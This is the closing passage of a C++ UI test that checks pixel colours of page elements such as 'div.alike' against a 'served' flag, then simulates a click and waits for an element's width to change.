        const std::uint32_t cell = page.pixel(240, 20);
        EXPECT_EQ(is_red(cell), !served) << where << " " << std::hex << cell;
        const std::array<LONG, 4> local_alike = page.box("div.alike");
        EXPECT_TRUE(is_red(page.pixel(local_alike[0] + 10, local_alike[1] + 5))) << where;
        EXPECT_EQ(is_red(page.pixel(local_alike[0] + 10, local_alike[1] + 17)), !served) << where;
        page.click(20, 170);
        EXPECT_TRUE(pump_until([&] { return width("#set") == 8; })) << where;
    }
}

} // namespace
} // namespace test
